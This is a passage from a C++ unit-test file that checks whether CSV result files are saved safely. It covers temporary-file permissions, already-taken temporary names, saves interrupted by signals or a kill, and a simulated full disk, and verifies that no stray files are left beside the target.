    TempDir dir;
    WriteFile(dir / "private.csv", "old\r\n");
    ASSERT_EQ(chmod((dir / "private.csv").c_str(), 0600), 0);
    const mode_t previous = umask(0);
    hooks::modes_before.clear();
    hooks::record_modes = true;
    {
      const TemporaryKindUsed used(kind);
      WriteResultFile(dir / "private.csv", kTable);
      WriteResultFile(dir / "new.csv", kTable);
    }
    hooks::record_modes = false;
    umask(previous);
    ASSERT_EQ(hooks::modes_before.size(), 2u) << kind.what;
    for (const auto& [name, mode] : hooks::modes_before) {
      EXPECT_EQ(mode, 0600u) << name << " was open to others before its mode was set";
      EXPECT_LE(name.size(), 20u) << name;
    }
    EXPECT_NE(hooks::modes_before[0].first, hooks::modes_before[1].first) << kind.what;
    struct stat info;
    ASSERT_EQ(stat((dir / "private.csv").c_str(), &info), 0);
    EXPECT_EQ(info.st_mode & 07777, 0600u) << kind.what;
    ASSERT_EQ(stat((dir / "new.csv").c_str(), &info), 0);
    EXPECT_EQ(info.st_mode & 07777, 0666u) << kind.what;
  }
}

TEST(WriteResultFileTest, NamesTakenAheadDoNotForceTheSaveInPlace) {
  TempDir dir;
  const std::string path = dir / "table.csv";
  WriteFile(path, "old\r\n");
  // Every name of the form ".lc<pid>.<n>.tmp" this process could try.
  const std::string pid = std::to_string(getpid());
  for (int n = 0; n < 2000; ++n) {
    const std::string taken = dir / (".lc" + pid + "." + std::to_string(n) + ".tmp");
    const int fd = open(taken.c_str(), O_WRONLY | O_CREAT | O_EXCL, 0600);
    ASSERT_GE(fd, 0) << taken;
    close(fd);
  }
  const ino_t inode = InodeOf(path);
  WriteResultFile(path, kTable);
  EXPECT_EQ(ReadFile(path), kTableBytes);
  EXPECT_NE(InodeOf(path), inode) << "rewritten in place instead of replaced";
  EXPECT_EQ(FolderEntries(dir.path()).size(), 2001u);
}

// Runs the save of a 2 MB table over `path` in a child, in which the save's
// fsync raises `signal_number` (possibly ignored by the child) once the
// text is written; returns the child's wait status.
int SaveInterrupted(const std::string& path, int signal_number, bool ignored,
                    const TemporaryKind& kind) {
  const Rows rows(20000, std::string(100, 'v'));
  const pid_t child = fork();
  if (child == 0) {
    if (ignored) std::signal(signal_number, SIG_IGN);
    hooks::raise_on_fsync = signal_number;
    try {
      const TemporaryKindUsed used(kind);
      WriteResultFile(path, rows);
    } catch (...) {
      _exit(1);
    }
    _exit(0);
  }
  int status = 0;
  EXPECT_EQ(waitpid(child, &status, 0), child);
  return status;
}

TEST(WriteResultFileTest, InterruptedSaveLeavesNoTemporaryFile) {
  struct Case {
    int signal_number;
    bool ignored;  // the program was started with the signal ignored
  } cases[] = {{SIGINT, false}, {SIGTERM, false}, {SIGHUP, false}, {SIGINT, true}};
  for (const Case& c : cases) {
    for (const TemporaryKind kind : kTemporaryKinds) {
      TempDir dir;
      const std::string path = dir / "table.csv";
      WriteFile(path, "old\r\n");
      const int status = SaveInterrupted(path, c.signal_number, c.ignored, kind);
      const std::string what = std::string(strsignal(c.signal_number)) +
                               (c.ignored ? ", ignored, " : ", ") + kind.what;
      if (c.ignored) {
        EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << what;
        EXPECT_EQ(ReadFile(path).size(), 20000u * 102) << what;
      } else {
        // Ended by the signal itself, as without the save.
        EXPECT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == c.signal_number) << what;
        EXPECT_EQ(ReadFile(path), "old\r\n") << what;
      }
      EXPECT_EQ(FolderEntries(dir.path()), Rows{"table.csv"}) << what;
    }
  }
}

// kill -9 (or a power cut) gives no handler a chance: only a file that has
// no name until it is complete leaves nothing beside the target.
TEST(WriteResultFileTest, KilledSaveLeavesNothingBesideTheTarget) {
  for (const bool existing : {true, false}) {
    TempDir dir;
    if (!HasUnnamedFiles(dir.path())) GTEST_SKIP() << "the file system has no O_TMPFILE";
    const std::string path = dir / "table.csv";
    if (existing) WriteFile(path, "old\r\n");
    const int status = SaveInterrupted(path, SIGKILL, false, kTemporaryKinds[0]);
    EXPECT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL) << existing;
    if (existing) {
      EXPECT_EQ(ReadFile(path), "old\r\n");
      EXPECT_EQ(FolderEntries(dir.path()), Rows{"table.csv"});
    } else {
      EXPECT_EQ(FolderEntries(dir.path()), Rows{});
    }
  }
}

TEST(WriteNewResultFileTest, InterruptedSaveLeavesNoFile) {
  for (const int signal_number : {SIGINT, SIGTERM}) {
    TempDir dir;
    WriteFile(dir / "20240307 090502.csv", "earlier\r\n");
    const pid_t child = fork();
    if (child == 0) {
      hooks::raise_on_fsync = signal_number;
      try {
        WriteNewResultFile(dir.path(), {2024, 3, 7, 9, 5, 2}, TextList(Rows(1000, "v")));
      } catch (...) {
        _exit(1);
      }
      _exit(0);
    }
    int status = 0;
    ASSERT_EQ(waitpid(child, &status, 0), child);
    EXPECT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == signal_number);
    // Neither the temporary file nor the empty one that took the next name.
    EXPECT_EQ(FolderEntries(dir.path()), Rows{"20240307 090502.csv"}) << strsignal(signal_number);
    EXPECT_EQ(ReadFile(dir / "20240307 090502.csv"), "earlier\r\n");
  }
}

TEST(WriteNewResultFileTest, FailedSaveLeavesNoFile) {
  TempDir dir;
  const platform::LocalTime time{2024, 3, 7, 9, 5, 2};
  const TextList big(Rows(1000, std::string(100, 'v')));
  const std::string outcome = testing_support::RunInUnprivilegedChild([&] {
    std::signal(SIGXFSZ, SIG_IGN);
    const rlimit limit{1000, 1000};  // a full disk
    setrlimit(RLIMIT_FSIZE, &limit);
    return ErrorOf([&] { WriteNewResultFile(dir.path(), time, big); }) + "|" +
           ErrorOf([&] { WriteNewResultFile(dir / "missing/", time, big); });
  });
  EXPECT_EQ(outcome,
            "Stream write error|Cannot create file " + dir / "missing/20240307 090502.csv");
  EXPECT_EQ(FolderEntries(dir.path()), Rows{});
}
#endif

}  // namespace
}  // namespace collect
